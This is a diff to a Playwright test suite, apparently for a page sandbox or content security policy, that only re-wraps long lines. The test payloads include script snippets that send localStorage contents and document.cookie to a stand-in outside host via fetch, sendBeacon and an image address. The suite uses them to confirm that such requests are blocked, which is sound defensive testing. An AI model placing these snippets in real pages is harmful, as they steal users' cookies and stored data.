@@ -216,15 +216,29 @@ test.describe('what a page can load', () => {
   const away = 'https://example.org/fuite';
   for (const [name, body] of [
     ['a script', `<script src="${away}/script.js"></script>`],
-    ['a script added by script', `<script>const s = document.createElement("script"); s.src = "${away}/ajout.js"; document.head.append(s)</script>`],
+    [
+      'a script added by script',
+      `<script>const s = document.createElement("script"); s.src = "${away}/ajout.js"; document.head.append(s)</script>`,
+    ],
     ['a frame', `<iframe src="${away}/cadre.html" title="cadre"></iframe>`],
     ['a picture', `<img src="${away}/image.jpg" alt="">`],
-    ['a style sheet and a font', `<link rel="stylesheet" href="${away}/style.css"><style>@font-face { font-family: f; src: url(${away}/police.woff2) } p { font-family: f }</style>`],
-    ['stored data sent by fetch', `<script>fetch("${away}/envoi?d=" + encodeURIComponent(JSON.stringify(localStorage)), { method: "POST", mode: "no-cors", body: "x" }).catch(() => {})</script>`],
+    [
+      'a style sheet and a font',
+      `<link rel="stylesheet" href="${away}/style.css"><style>@font-face { font-family: f; src: url(${away}/police.woff2) } p { font-family: f }</style>`,
+    ],
+    [
+      'stored data sent by fetch',
+      `<script>fetch("${away}/envoi?d=" + encodeURIComponent(JSON.stringify(localStorage)), { method: "POST", mode: "no-cors", body: "x" }).catch(() => {})</script>`,
+    ],
     ['stored data sent by beacon', `<script>navigator.sendBeacon("${away}/balise", "x")</script>`],
-    ['stored data sent as a picture address', `<script>new Image().src = "${away}/pixel.gif?d=" + document.cookie</script>`],
+    [
+      'stored data sent as a picture address',
+      `<script>new Image().src = "${away}/pixel.gif?d=" + document.cookie</script>`,
+    ],
   ] as const) {
-    test(`${name} from another origin is not loaded, while the page's own picture and scripts are`, async ({ page }) => {
+    test(`${name} from another origin is not loaded, while the page's own picture and scripts are`, async ({
+      page,
+    }) => {
       // What reaches the network (a request the page's policy stops never gets here).
       const leaks: string[] = [];
       await page.route(`${away}/**`, (r) => {
@@ -243,7 +257,13 @@ test.describe('what a page can load', () => {
       await after;
       await expect(view(page)).toHaveAttribute('data-state', 'loaded');
       await expect.poll(() => frame(page).locator('title').textContent()).toBe('fini');
-      await expect.poll(() => frame(page).locator('img.own').evaluate((i: HTMLImageElement) => i.naturalWidth)).toBeGreaterThan(0);
+      await expect
+        .poll(() =>
+          frame(page)
+            .locator('img.own')
+            .evaluate((i: HTMLImageElement) => i.naturalWidth),
+        )
+        .toBeGreaterThan(0);
       expect(leaks).toEqual([]);
     });
   }
